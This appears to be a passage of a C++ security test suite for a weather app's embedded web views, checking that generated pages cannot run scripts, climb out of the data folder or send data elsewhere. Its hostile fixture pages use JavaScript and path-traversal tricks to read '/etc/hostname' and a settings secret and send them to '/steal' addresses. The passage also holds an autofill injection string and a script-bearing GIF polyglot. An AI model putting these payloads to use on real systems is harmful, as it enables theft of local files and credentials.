// What the program's web views may open and what a script inside a generated page can reach:
// the address rules, the video login's rules, and real views loading hostile local pages.
#include "base/ErrorLog.h"
#include "base/PageAddress.h"
#include "browser/NavigationRule.h"
#include "browser/OwnPageGate.h"
#include "browser/OwnPagePolicy.h"
#include "browser/PageSchemeHandler.h"
#include "browser/VideoLogin.h"
#include "browser/WebBrowser.h"
#include "images/ViewerPage.h"

#include "mainwin/GuiWait.h"
#include "support/LoopbackHttpServer.h"
#include "support/TestDataFolder.h"

#include <gtest/gtest.h>
#include <QDir>
#include <QFile>
#include <QPrintDialog>
#include <QWebEngineProfile>
#include <QWebEngineSettings>
#include <QWebEngineView>

namespace {

// Connects to loadFinished before starting the load, so a load that finishes at once is not
// missed; returns WaitUntil's result, true on any finish, whether the load succeeded or failed.
bool loadAndWait(QWebEngineView* view, const QUrl& url)
{
    bool finished = false;
    auto c = QObject::connect(view, &QWebEngineView::loadFinished, view, [&] { finished = true; });
    WebBrowser::Load(view, url);
    const bool ok = WaitUntil([&] { return finished; });
    // The lambda holds a reference to the local flag, so the connection is removed before the flag
    // goes out of scope and a later load of the same view cannot write to it.
    QObject::disconnect(c);
    return ok;
}

// Our address of a file below the data folder.
QUrl own(const QString& relative)
{
    // The relative path is appended as it stands, so dots and separators in it reach QUrl
    // unchanged; own("Html/forecast.html") gives the forecast page below the data host.
    return QUrl(QStringLiteral("nimbora://data/") + relative);
}

// Each test gets a fresh data folder and a loopback server; the error log is opened inside that
// folder so a test can read the refusal lines its own loads wrote.
class PageSafetyTest : public ::testing::Test
{
protected:
    // The folder's path is joined to names with no separator added, so it ends with one.
    void SetUp() override { ErrorLog::Open(data.path() + QStringLiteral("error.log")); }
    void TearDown() override { ErrorLog::Close(); }
    // Reads the file again on every call, so each check sees all lines written up to that moment.
    QString log() const { return QString::fromUtf8(data.readFile(QStringLiteral("error.log"))); }

    TestDataFolder data;
    // Serves the pages and pictures a test routes and records every request, so a test can prove
    // that nothing reached a "/steal" address.
    LoopbackHttpServer server;
};

} // namespace

// Whether an address may open depends on the address and on how the navigation started: a data
// page is refused from a link but allowed when the program loads it, and a file address is refused
// even for a generated page that our scheme would serve.
TEST_F(PageSafetyTest, OnlyWebPagesAndTheDataFoldersOwnPagesOpen)
{
    using T = QWebEnginePage::NavigationType;
    // Folder of the generated pages, used to build their file addresses.
    const QString html = data.path() + QStringLiteral("Html/");
    const struct
    {
        const char* name;
        QUrl url;
        T type;
        bool allowed;
    } cases[] = {
        {"web page", QUrl("https://forecast.weather.gov/MapClick.php?lat=1"), T::NavigationTypeLinkClicked,
         true},
        {"plain web page", QUrl("http://127.0.0.1:8080/"), T::NavigationTypeTyped, true},
        {"generated page", own("Html/forecast.html"), T::NavigationTypeLinkClicked, true},
        {"alert text", own("Temp/alert.txt"), T::NavigationTypeLinkClicked, true},
        {"generated page as a file", QUrl::fromLocalFile(html + "forecast.html"), T::NavigationTypeTyped,
         false},
        {"settings beside the pages", own("settings.ini"), T::NavigationTypeLinkClicked, false},
        {"settings as a file", QUrl::fromLocalFile(data.path() + "settings.ini"),
         T::NavigationTypeLinkClicked, false},
        {"file outside the data folder", QUrl("file:///etc/hostname"), T::NavigationTypeLinkClicked, false},
        {"climbing out of the data folder", own("Html/../../../etc/hostname"), T::NavigationTypeLinkClicked,
         false},
        {"script address", QUrl("javascript:alert(1)"), T::NavigationTypeTyped, false},
        {"data page from a link", QUrl("data:text/html,<script>x</script>"), T::NavigationTypeLinkClicked,
         false},
        {"data page the program loads", QUrl("data:text/html,<p>x</p>"), T::NavigationTypeTyped, true},
        {"blank page", QUrl("about:blank"), T::NavigationTypeTyped, true},
        {"other about page", QUrl("about:version"), T::NavigationTypeTyped, false},
        {"other scheme", QUrl("ftp://example.test/x"), T::NavigationTypeLinkClicked, false},
        {"web address without host", QUrl("http:///x"), T::NavigationTypeTyped, false},
    };
    // The case name in the message tells which address broke the rule.
    for (const auto& c : cases)
        EXPECT_EQ(NavigationRule::IsAllowed(c.url, c.type), c.allowed) << c.name;

    // A print request is our page's address with the query "print"; the same query on a web page
    // or on a file address is not one, and neither is our page without it.
    EXPECT_TRUE(NavigationRule::IsPrintRequest(own("Html/forecast.html?print")));
    EXPECT_FALSE(NavigationRule::IsPrintRequest(QUrl("https://example.test/x?print")));
    EXPECT_FALSE(NavigationRule::IsPrintRequest(own("Html/forecast.html")));
    // The file address is turned into a string first so that "?print" becomes its query rather
    // than part of the file name.
    EXPECT_FALSE(NavigationRule::IsPrintRequest(
        QUrl(QUrl::fromLocalFile(html + "forecast.html").toString() + "?print")));
}

// The account may be filled in only after a successful load, when the page's scheme, host and port
// all match the service; the default port written out still matches, and a plain http service is
// refused unless it is on the loopback address.
TEST(VideoLoginRules, TheAccountGoesOnlyToTheVideoSite)
{
    const struct
    {
        const char* name;
        bool loaded;
        const char* shown;
        const char* service;
        bool fill;
    } cases[] = {
        {"the site's login page", true, "https://video.nimbora.app/login.php", "https://video.nimbora.app",
         true},
        {"default port written out", true, "https://video.nimbora.app:443/login.php",
         "https://video.nimbora.app", true},
        {"failed load", false, "https://video.nimbora.app/login.php", "https://video.nimbora.app", false},
        {"redirected elsewhere", true, "https://evil.test/login.php", "https://video.nimbora.app", false},
        {"same host, plain http", true, "http://video.nimbora.app/login.php", "https://video.nimbora.app",
         false},
        {"other port", true, "https://video.nimbora.app:8443/login.php", "https://video.nimbora.app", false},
        {"service on plain http", true, "http://video.example/login.php", "http://video.example", false},
        {"loopback service (demo, tests)", true, "http://127.0.0.1:8080/login.php", "http://127.0.0.1:8080",
         true},
        {"local file", true, "file:///tmp/login.php", "https://video.nimbora.app", false},
    };
    // Each case passes the load result, the address the page shows and the service address.
    for (const auto& c : cases)
        EXPECT_EQ(
            VideoLogin::MayFill(c.loaded, QUrl(QString::fromLatin1(c.shown)), QString::fromLatin1(c.service)),
            c.fill)
            << c.name;

    // The values are data: quotes, backslashes and line breaks cannot end the string early.
    const QString script =
        VideoLogin::FillScript(QStringLiteral("a'b\"c"), QStringLiteral("p\\\"');alert(1)//\n"),
                               QStringLiteral("https://video.nimbora.app"));
    // The three values are written as one array of quoted strings: a double quote becomes a
    // backslash and a quote, a backslash is doubled and a line break becomes backslash-n, while a
    // single quote stays as it is because the strings are double-quoted.
    EXPECT_TRUE(script.contains(
        QStringLiteral("[\"a'b\\\"c\",\"p\\\\\\\"');alert(1)//\\n\",\"https://video.nimbora.app\"]")))
        << script.toStdString();
    // The script must compare the page's origin with the third value, the service, so a page of
    // another origin receives nothing.
    EXPECT_TRUE(script.contains(QStringLiteral("location.origin!==d[2]")));
}

TEST_F(PageSafetyTest, ScriptsInGeneratedPagesCannotReadLocalFiles)
{
    // A page as a hostile document could make it: it tries to read a system file and the
    // settings beside the pages (climbing out, with encoded dots, through a link planted in the
    // pages' folder; by script and in a frame it could read), and to send whatever it got to
    // the server.
    data.writeFile(QStringLiteral("settings.ini"), "[Secret]\r\nMarker=settings-secret-42\r\n");
    // Each probe notes "blocked-" and its key when the read fails, or sends what it read to the
    // server's "/steal" addresses and notes "READ-"; "%1" becomes the server's base address.
    const QString page =
        QStringLiteral(
            "<html><body><p id=out>none</p><script>"
            "function note(k){document.getElementById('out').textContent+=' '+k;}"
            "function send(k,t){note(k);fetch('%1/steal?'+k+'='+encodeURIComponent(t)).catch(function(){});"
            "var i=new Image();i.src='%1/steal-img?'+k+'='+encodeURIComponent(t);}"
            "function "
            "probe(k,u){fetch(u).then(r=>r.text()).then(t=>send('READ-'+k,t),e=>note('blocked-'+k));}"
            "function frame(k,u){var f=document.createElement('iframe');f.src=u;f.onload=function(){var t='';"
            "try{t=f.contentDocument.body.textContent;}catch(e){}"
            "if(t.indexOf('settings-secret')>=0)send('READ-'+k,t);else note('blocked-'+k);};"
            "document.body.appendChild(f);}"
            "probe('host','file:///etc/hostname');"
            "probe('dots','%2e%2e/settings.ini');"
            "probe('link','settings-link.txt');"
            "var x=new XMLHttpRequest();try{x.open('GET','../settings.ini',false);x.send();"
            "send('READ-settings',x.responseText);}catch(e){note('blocked-settings');}"
            "frame('frame-up','../settings.ini');frame('frame-dots','%2e%2e/settings.ini');"
            "frame('frame-link','settings-frame.txt');frame('frame-host','file:///etc/hostname');"
            "</script></body></html>")
            .arg(server.baseUrl());
    data.writeFile(QStringLiteral("Html/hostile.html"), page.toUtf8());
    // Links beside the pages point to the settings; asserting that they were made keeps the test
    // from passing because a probe target is simply absent.
    for (const char* link : {"Html/settings-link.txt", "Html/settings-frame.txt"})
        ASSERT_TRUE(
            QFile::link(data.path() + QStringLiteral("settings.ini"), data.path() + QLatin1String(link)));
    // No kind runs scripts in our pages, so every case expects the paragraph to stay untouched.
    const struct
    {
        const char* name;
        WebBrowser::Kind kind;
        bool scriptsRun;
    } cases[] = {
        // A script in one of our pages would run in our origin: no view runs it, whatever it
        // allows web pages.
        {"conditions view", WebBrowser::Kind::Conditions, false},
        {"generated page view", WebBrowser::Kind::LocalPage, false},
        {"browser page view", WebBrowser::Kind::Page, false},
        {"alert view", WebBrowser::Kind::Alert, false},
    };
    // The four probes that report failure by script; the frames are left out of the list, since a
    // frame that loads nothing of the settings only notes "blocked" on load.
    const QStringList blocked = {QStringLiteral("blocked-host"), QStringLiteral("blocked-dots"),
                                 QStringLiteral("blocked-link"), QStringLiteral("blocked-settings")};
    const auto allBlocked = [&](const QString& out) {
        for (const QString& key : blocked)
            if (!out.contains(key))
                return false;
        return true;
    };
    // SCOPED_TRACE adds the view's kind to every failure inside the loop.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Requests from the previous view are cleared, so a late request of one case is not blamed
        // on the next.
        server.clearRequests();
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
        ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Html/hostile.html"))));
        const auto out = [&] {
            return Evaluate(view.get(), "document.getElementById('out').textContent").toString();
        };
        // Only when scripts run does waiting make sense: all four probes must have reported being
        // blocked.
        if (c.scriptsRun) {
            EXPECT_TRUE(WaitUntil([&] { return allBlocked(out()); })) << out().toStdString();
        }
        // Half a second lets any slow probe finish before checking that nothing was read.
        Pump(500);
        EXPECT_FALSE(out().contains(QStringLiteral("READ-"))) << out().toStdString();
        // With scripts off the paragraph keeps its first text, "none".
        if (!c.scriptsRun) {
            EXPECT_EQ(out(), QStringLiteral("none"));
        }
        // A further pause for requests still on their way, then none may have reached the server;
        // the last request is printed to show what got through.
        Pump(200);
        EXPECT_TRUE(server.requestsStartingWith("/steal").isEmpty())
            << server.lastRequest().target.toStdString();
    }
}

TEST_F(PageSafetyTest, TheSchemeServesOnlyThePageFolders)
{
    // The scheme's own answer, with no view rules in front of it: a plain page of the profile.
    data.writeFile(QStringLiteral("settings.ini"), "[Secret]\r\nMarker=settings-secret-42\r\n");
    data.writeFile(QStringLiteral("Html/forecast.html"), "<html><body>forecast-page</body></html>");
    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-text");
    data.writeFile(QStringLiteral("Temp/notes.txt"), "downloaded-text");
    data.writeFile(QStringLiteral("Temp/saved.html"), "<html><body>downloaded-page</body></html>");
    // A real GIF followed by a page whose script would set the title to "owned", so running it
    // would show in the title.
    data.writeFile(QStringLiteral("Temp/poly.gif"), ReadFixture("images/still.gif") +
                                                        "<html><body><script>document.title='owned'</script>"
                                                        "downloaded-page</body></html>");
    // A link inside Temp pointing to the settings, to check that the scheme follows no link out of
    // its folders.
    ASSERT_TRUE(QFile::link(data.path() + QStringLiteral("settings.ini"),
                            data.path() + QStringLiteral("Temp/settings-link.txt")));
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
    // A plain page on the view's profile has none of the view's rules, so only the scheme handler
    // decides what is served.
    QWebEnginePage plain(view->page()->profile());
    // Temp serves its alert text and pictures only; anything else there, anything outside the two
    // folders, a missing file and a folder are refused.
    const struct
    {
        const char* name;
        const char* address;
        const char* shown; // "" when refused
    } cases[] = {
        {.name = "page", .address = "nimbora://data/Html/forecast.html", .shown = "forecast-page"},
        {.name = "alert text", .address = "nimbora://data/Temp/alert.txt", .shown = "alert-text"},
        // Temp holds downloads: only as pictures, never as a page or text of any other name.
        {.name = "other text in Temp", .address = "nimbora://data/Temp/notes.txt", .shown = ""},
        {.name = "page in Temp", .address = "nimbora://data/Temp/saved.html", .shown = ""},
        {.name = "settings", .address = "nimbora://data/settings.ini", .shown = ""},
        {.name = "climbing out", .address = "nimbora://data/Html/../settings.ini", .shown = ""},
        {.name = "encoded dots", .address = "nimbora://data/Html/%2e%2e/settings.ini", .shown = ""},
        {.name = "encoded slash", .address = "nimbora://data/Html/..%2fsettings.ini", .shown = ""},
        {.name = "link out", .address = "nimbora://data/Temp/settings-link.txt", .shown = ""},
        {.name = "missing file", .address = "nimbora://data/Html/nothing.html", .shown = ""},
        {.name = "folder", .address = "nimbora://data/Temp/", .shown = ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        bool finished = false;
        bool ok = false;
        auto connection = QObject::connect(&plain, &QWebEnginePage::loadFinished, &plain, [&](bool success) {
            finished = true;
            ok = success;
        });
        // As a view does when the program opens one of our pages.
        OwnPageGate::Open(QUrl(QString::fromLatin1(c.address)));
        plain.load(QUrl(QString::fromLatin1(c.address)));
        ASSERT_TRUE(WaitUntil([&] { return finished; }));
        QObject::disconnect(connection);
        QString text;
        // The text arrives through a callback, and the wait ends once it has been set.
        plain.toPlainText([&](const QString& t) { text = t; });
        WaitUntil([&] { return !text.isNull(); });
        // Whatever the case, the settings' marker must never reach the page.
        EXPECT_FALSE(text.contains(QStringLiteral("settings-secret"))) << text.toStdString();
        // An empty expected text means refused: the load must then fail.
        if (*c.shown) {
            EXPECT_TRUE(ok);
            EXPECT_TRUE(text.contains(QLatin1String(c.shown))) << text.toStdString();
        } else {
            EXPECT_FALSE(ok);
        }
    }
    // Refusals are logged with the address as it was asked for; the Temp refusal also gives its
    // reason.
    EXPECT_TRUE(log().contains(QStringLiteral("Browser: not serving \"nimbora://data/settings.ini\"")))
        << log().toStdString();
    EXPECT_TRUE(
        log().contains(QStringLiteral("Browser: not serving \"nimbora://data/Temp/settings-link.txt\"")))
        << log().toStdString();
    EXPECT_TRUE(log().contains(
        QStringLiteral("Browser: not serving \"nimbora://data/Temp/saved.html\": Temp serves only pictures")))
        << log().toStdString();

    // A GIF with a page after its trailer is served as a picture: its page never runs.
    bool finished = false;
    auto connection =
        QObject::connect(&plain, &QWebEnginePage::loadFinished, &plain, [&] { finished = true; });
    OwnPageGate::Open(own(QStringLiteral("Temp/poly.gif")));
    plain.load(own(QStringLiteral("Temp/poly.gif")));
    ASSERT_TRUE(WaitUntil([&] { return finished; }));
    QObject::disconnect(connection);
    // Time for a script to run if the served part were treated as a page: the title must not have
    // changed.
    Pump(300);
    EXPECT_NE(plain.title(), QStringLiteral("owned"));
}

// Only the program's own typed load, a link or reload from our page, and back or forward enter our
// pages; every redirect is refused, even one of the program's own load.
TEST_F(PageSafetyTest, OurPagesOpenOnlyWhenTheProgramOpensThem)
{
    using T = QWebEnginePage::NavigationType;
    const struct
    {
        const char* name;
        T type;
        NavigationRule::OwnPageEntry entry;
        bool allowed;
    } cases[] = {
        {"the program's load", T::NavigationTypeTyped, {.startedByProgram = true}, true},
        {"a typed load the program did not make", T::NavigationTypeTyped, {}, false},
        {"a web site's redirect", T::NavigationTypeRedirect, {}, false},
        {"a redirect from our page", T::NavigationTypeRedirect, {.fromOwnPage = true}, false},
        {"a redirect of the program's load", T::NavigationTypeRedirect, {.startedByProgram = true}, false},
        {"a link on our page", T::NavigationTypeLinkClicked, {.fromOwnPage = true}, true},
        {"a link on a web page", T::NavigationTypeLinkClicked, {}, false},
        {"a web page's script", T::NavigationTypeOther, {}, false},
        {"a web page's form", T::NavigationTypeFormSubmitted, {}, false},
        {"reloading our page", T::NavigationTypeReload, {.fromOwnPage = true}, true},
        {"back to our page", T::NavigationTypeBackForward, {}, true},
    };
    // The entry tells whether the program started the load and whether it came from one of our
    // pages.
    for (const auto& c : cases)
        EXPECT_EQ(NavigationRule::MayEnterOwnPages(c.type, c.entry), c.allowed) << c.name;
}

TEST_F(PageSafetyTest, RedirectsIntoOurPagesAreRefused)
{
    // A web site answers with a redirect into our scheme: to a page of ours that would run its
    // script in our origin and to the text it would read.
    data.writeFile(QStringLiteral("Html/forecast.html"), "<html><body>forecast-page</body></html>");
    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-text");
    // The server answers both paths with a redirect into our scheme, one to a page and one to
    // text.
    server.route(QStringLiteral("/to-page"),
                 LoopbackResponse::redirect(QStringLiteral("nimbora://data/Html/forecast.html")));
    server.route(QStringLiteral("/to-text"),
                 LoopbackResponse::redirect(QStringLiteral("nimbora://data/Temp/alert.txt")));
    // A fresh view for each redirect, so the first refusal leaves no state for the second.
    for (const char* path : {"/to-page", "/to-text"}) {
        SCOPED_TRACE(path);
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
        bool finished = false;
        // The connection's context is the view, so it goes away with the view at the end of the
        // iteration, before the flag it writes.
        QObject::connect(view.get(), &QWebEngineView::loadFinished, view.get(), [&] { finished = true; });
        WebBrowser::Load(view.get(), QUrl(server.url(QLatin1String(path))));
        // The wait's result is not asserted: the checks below hold whether or not the refused load
        // reports a finish.
        WaitUntil([&] { return finished; });
        Pump(300);
        // The view must not have arrived at an address of ours, and its body must show neither
        // file's text.
        EXPECT_FALSE(PageAddress::IsOurs(view->url())) << view->url().toString().toStdString();
        const QString text = Evaluate(view.get(), "document.body ? document.body.innerText : ''").toString();
        EXPECT_FALSE(text.contains(QStringLiteral("forecast-page")) ||
                     text.contains(QStringLiteral("alert-text")))
            << text.toStdString();
    }
    // Each refused redirect is logged with its target.
    for (const char* target : {"nimbora://data/Html/forecast.html", "nimbora://data/Temp/alert.txt"})
        EXPECT_TRUE(log().contains(
            QStringLiteral("Browser: refused a redirect to \"%1\"").arg(QLatin1String(target))))
            << target << "\n"
            << log().toStdString();

    // Without the view's rules the scheme refuses it too: a load that has no initiator is served
    // only when a view let it through.
    QWebEnginePage plain(QWebEngineProfile::defaultProfile());
    // A plain page on the default profile with only the scheme handler installed, and no view in
    // front of it.
    PageSchemeHandler::InstallOn(plain.profile());
    bool ok = true;
    bool finished = false;
    QObject::connect(&plain, &QWebEnginePage::loadFinished, &plain, [&](bool success) {
        ok = success;
        finished = true;
    });
    plain.load(QUrl(server.url(QStringLiteral("/to-page"))));
    ASSERT_TRUE(WaitUntil([&] { return finished; }));
    QString text;
    plain.toPlainText([&](const QString& t) { text = t; });
    WaitUntil([&] { return !text.isNull(); });
    EXPECT_FALSE(text.contains(QStringLiteral("forecast-page"))) << text.toStdString();
    // The scheme refuses the redirect's load itself, because no view opened that address through
    // the gate.
    EXPECT_TRUE(log().contains(QStringLiteral(
        "Browser: not serving \"nimbora://data/Html/forecast.html\": not opened by the program")))
        << log().toStdString();
}

TEST_F(PageSafetyTest, OurPagesRunNoScriptAndReachNoOtherHost)
{
    // What a page of ours could do if a script or markup got into it: run script, frame, post or
    // fetch elsewhere. Pictures from the services still show.
    server.route(QStringLiteral("/radar.gif"), LoopbackResponse::file(FixturePath("images/still.gif")));
    // Each element aims at a "/steal" address: the frame, the object, the form, the stylesheet;
    // the inline script would change the title.
    data.writeFile(
        QStringLiteral("Html/busy.html"),
        QStringLiteral("<!DOCTYPE html><html><head><title>ours</title></head><body>"
                       "<script>document.title='script ran'</script>"
                       "<img id=radar src=\"%1/radar.gif\">"
                       "<iframe src=\"%1/steal-frame\"></iframe>"
                       "<object data=\"%1/steal-object\" type=text/html></object>"
                       "<form id=f action=\"%1/steal-form\" method=post><input name=a value=b></form>"
                       "<link rel=stylesheet href=\"%1/steal-style.css\">"
                       "</body></html>")
            .arg(server.baseUrl())
            .toUtf8());
    // A web page whose script changes the title, to show that scripts come back once the view
    // leaves our pages.
    server.route(QStringLiteral("/web.html"),
                 LoopbackResponse::text("<html><head><title>web</title></head><body>"
                                        "<script>document.title='web script ran'</script></body></html>",
                                        "text/html"));
    for (const WebBrowser::Kind kind : {WebBrowser::Kind::Page, WebBrowser::Kind::Conditions}) {
        server.clearRequests();
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(kind, nullptr));
        ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Html/busy.html"))));
        // The radar picture loading proves the page was shown and that remote pictures pass.
        EXPECT_TRUE(WaitUntil([&] {
            return Evaluate(view.get(), "document.getElementById('radar').naturalWidth").toInt() > 0;
        }));
        // The form is submitted from the test; it must still send nothing to the server.
        Evaluate(view.get(), "document.getElementById('f').submit()");
        Pump(500);
        // The title stays "ours" only if the page's inline script never ran.
        EXPECT_EQ(view->title(), QStringLiteral("ours"));
        EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::JavascriptEnabled));
        // None of the frame, object, form or stylesheet requests may reach the server.
        EXPECT_TRUE(server.requestsStartingWith("/steal").isEmpty())
            << server.lastRequest().target.toStdString();
        EXPECT_TRUE(PageAddress::IsOurs(view->url()));
        // A web page in the same view runs its scripts again.
        ASSERT_TRUE(loadAndWait(view.get(), QUrl(server.url(QStringLiteral("/web.html")))));
        EXPECT_TRUE(WaitUntil([&] { return view->title() == QStringLiteral("web script ran"); }))
            << view->title().toStdString();
    }
}

TEST_F(PageSafetyTest, ThePolicyComesFirstInEveryPage)
{
    // The meta element every served page must carry, built from the same policy text the server
    // uses.
    const QString meta = QStringLiteral("<meta http-equiv=\"Content-Security-Policy\" content=\"%1\">")
                             .arg(OwnPagePolicy::Text());
    const struct
    {
        const char* name;
        const char* page;
        const char* before; // what stays before the policy
    } cases[] = {
        {.name = "doctype",
         .page = "<!DOCTYPE html><html><head><script>x</script>",
         .before = "<!DOCTYPE html>"},
        {.name = "blank before the doctype", .page = "\n <!doctype html><p>", .before = "\n <!doctype html>"},
        {.name = "no doctype", .page = "<script>x</script><html>", .before = ""},
        {.name = "empty", .page = "", .before = ""},
    };
    // The policy goes right after a doctype, keeping the blanks before it, or at the very start:
    // "\n <!doctype html><p>" becomes the blanks and the doctype, then the meta, then "<p>"; the
    // lower-case doctype is found too.
    for (const auto& c : cases) {
        const QString served = QString::fromUtf8(OwnPagePolicy::Apply(QByteArray(c.page)));
        EXPECT_TRUE(served.startsWith(QLatin1String(c.before) + meta))
            << c.name << ": " << served.toStdString();
    }
    // What the policy must hold for a script in a page to do nothing.
    for (const char* part : {"script-src 'none'", "connect-src 'none'", "form-action 'none'",
                             "base-uri 'none'", "default-src 'none'"})
        EXPECT_TRUE(OwnPagePolicy::Text().contains(QLatin1String(part))) << part;
}

TEST_F(PageSafetyTest, ThePictureViewerDragsWithScriptsOff)
{
    data.writeFile(QStringLiteral("Temp/still.gif"), ReadFixture("images/still.gif"));
    // The viewer page goes into Temp beside the picture, and it is opened through our scheme.
    const QString viewer = data.path() + QStringLiteral("Temp/viewer.html");
    ASSERT_TRUE(
        ViewerPage::Write(viewer, ViewerPage::Fill(ViewerPage::Centred, data.path() + "Temp/still.gif", false,
                                                   QSize(400, 300))));
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
    ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Temp/viewer.html"))));
    // Scripts are off in the view while it shows the viewer.
    EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::JavascriptEnabled));
    // Presses at (10, 10), moves to (30, 25) and releases; the picture must move by the
    // difference, 30 − 10 = 20 and 25 − 10 = 15, so its left and top become "20px 15px".
    const QString left =
        Evaluate(view.get(),
                 "(function(){var i=document.querySelector('.drag');"
                 "i.dispatchEvent(new MouseEvent('mousedown',{bubbles:true,clientX:10,clientY:10}));"
                 "document.dispatchEvent(new MouseEvent('mousemove',{bubbles:true,clientX:30,clientY:25}));"
                 "document.dispatchEvent(new MouseEvent('mouseup',{bubbles:true}));"
                 "return i.style.left+' '+i.style.top;})()")
            .toString();
    EXPECT_EQ(left, QStringLiteral("20px 15px"));
}

TEST_F(PageSafetyTest, WebPagesCannotReachTheProgramsFiles)
{
    // A web site in the Browser page knows our addresses: it may neither show nor read our files.
    data.writeFile(QStringLiteral("Html/images/own.gif"), ReadFixture("images/still.gif"));
    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-text");
    // A web page that shows one of our pictures and fetches our alert text; the fetch's outcome is
    // written into the paragraph.
    server.route(
        QStringLiteral("/site.html"),
        LoopbackResponse::text(
            QByteArrayLiteral(
                "<html><body><p id=out>none</p><img id=pic src=\"nimbora://data/Html/images/own.gif\">"
                "<script>fetch('nimbora://data/Temp/alert.txt').then(r=>r.text()).then("
                "t=>{document.getElementById('out').textContent='READ '+t;},"
                "e=>{document.getElementById('out').textContent='blocked';});</script></body></html>"),
            "text/html; charset=utf-8"));
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::Page, nullptr));
    ASSERT_TRUE(loadAndWait(view.get(), QUrl(server.url(QStringLiteral("/site.html")))));
    // The fetch must fail, so the paragraph reads "blocked", and never "READ" with the text.
    EXPECT_TRUE(WaitUntil([&] {
        return Evaluate(view.get(), "document.getElementById('out').textContent").toString() ==
               QStringLiteral("blocked");
    }));
    Pump(300);
    // A natural width of zero means the picture of ours never loaded in the web page.
    EXPECT_EQ(Evaluate(view.get(), "document.getElementById('pic').naturalWidth").toInt(), 0);
}

TEST_F(PageSafetyTest, GeneratedPagesShowTheirOwnAndRemotePictures)
{
    // The pages show pictures of the data folder (condition icons) and of the services (radar,
    // office maps) although no view may read files: both must appear, except that the alert
    // view, which shows only the program's own files, reaches nothing remote.
    server.route(QStringLiteral("/radar.gif"), LoopbackResponse::file(FixturePath("images/still.gif")));
    // QFile::copy does not create folders, so the images folder is made first.
    QDir().mkpath(data.path() + QStringLiteral("Html/images"));
    QFile::copy(FixturePath("images/still.gif"), data.path() + QStringLiteral("Html/images/own.gif"));
    // One picture by a relative address inside our folder, one from the server.
    data.writeFile(QStringLiteral("Html/pictures.html"),
                   QStringLiteral("<html><body><img id=own src=\"images/own.gif\"><img id=remote src=\"%1\">"
                                  "</body></html>")
                       .arg(server.url(QStringLiteral("/radar.gif")))
                       .toUtf8());
    const struct
    {
        const char* name;
        WebBrowser::Kind kind;
        bool remoteShown;
    } cases[] = {
        {"conditions view", WebBrowser::Kind::Conditions, true},
        {"generated page view", WebBrowser::Kind::LocalPage, true},
        {"browser page view", WebBrowser::Kind::Page, true},
        // The alert view shows the hazard text: nothing in it may reach out.
        {"alert view", WebBrowser::Kind::Alert, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        server.clearRequests();
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
        // Neither file access nor remote access is granted to local content in any kind of view.
        EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls));
        EXPECT_FALSE(view->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls));
        ASSERT_TRUE(loadAndWait(view.get(), own(QStringLiteral("Html/pictures.html"))));
        // Reads an image's natural width; zero until the picture has loaded.
        const auto width = [&](const char* id) {
            return Evaluate(
                       view.get(),
                       QStringLiteral("document.getElementById('%1').naturalWidth").arg(QLatin1String(id)))
                .toInt();
        };
        // Both pictures must load for the three kinds that reach the services.
        if (c.remoteShown) {
            EXPECT_TRUE(WaitUntil([&] { return width("own") > 0 && width("remote") > 0; }))
                << "own " << width("own") << ", remote " << width("remote");
        } else {
            // For the alert view our own picture must load, and after half a second the remote one
            // must still be empty with no request at the server.
            EXPECT_TRUE(WaitUntil([&] { return width("own") > 0; })) << "own " << width("own");
            Pump(500);
            EXPECT_EQ(width("remote"), 0);
            EXPECT_TRUE(server.requestsStartingWith("/radar.gif").isEmpty());
        }
    }
}

TEST_F(PageSafetyTest, LocalPagesFetchOnlyWhatTheyShow)
{
    using R = QWebEngineUrlRequestInfo;
    // The first party of the local-page cases: a generated page of ours.
    const QUrl local = own(QStringLiteral("Html/conditions.html"));
    const QUrl web(QStringLiteral("https://forecast.weather.gov/MapClick.php"));
    const auto file = [&](const char* relative) { return own(QLatin1String(relative)); };
    // From our page, pictures may come from our folders or from services, and scripts and pages
    // only from our folders; background requests, pings, file addresses and the settings are
    // refused. From a web page, its own requests pass, but our addresses and files do not.
    const struct
    {
        const char* name;
        QUrl url;
        R::ResourceType type;
        QUrl firstParty;
        bool allowed;
    } cases[] = {
        {"condition picture", file("Html/images/conditions/noaa/sct.png"), R::ResourceTypeImage, local, true},
        {"hourly graph", file("Temp/plotter.png"), R::ResourceTypeImage, local, true},
        {"skin script", file("Html/skin.js"), R::ResourceTypeScript, local, true},
        {"the program opening a page", file("Html/forecast.html"), R::ResourceTypeMainFrame, local, true},
        {"remote radar picture", QUrl("https://radar.weather.gov/x.gif"), R::ResourceTypeImage, local, true},
        {"settings beside the pages", file("settings.ini"), R::ResourceTypeSubFrame, local, false},
        {"settings as a page", file("settings.ini"), R::ResourceTypeMainFrame, local, false},
        {"page file as a file", QUrl::fromLocalFile(data.path() + "Html/images/x.png"), R::ResourceTypeImage,
         local, false},
        {"system file as picture", QUrl("file:///etc/hostname"), R::ResourceTypeImage, local, false},
        {"script reading a page file", file("Html/forecast.html"), R::ResourceTypeXhr, local, false},
        {"local page's background request", QUrl("https://evil.test/steal"), R::ResourceTypeXhr, local,
         false},
        {"local page's remote script", QUrl("https://evil.test/x.js"), R::ResourceTypeScript, local, false},
        {"local page's ping", QUrl("https://evil.test/ping"), R::ResourceTypePing, local, false},
        {"web page's own requests", QUrl("https://forecast.weather.gov/x.js"), R::ResourceTypeXhr, web, true},
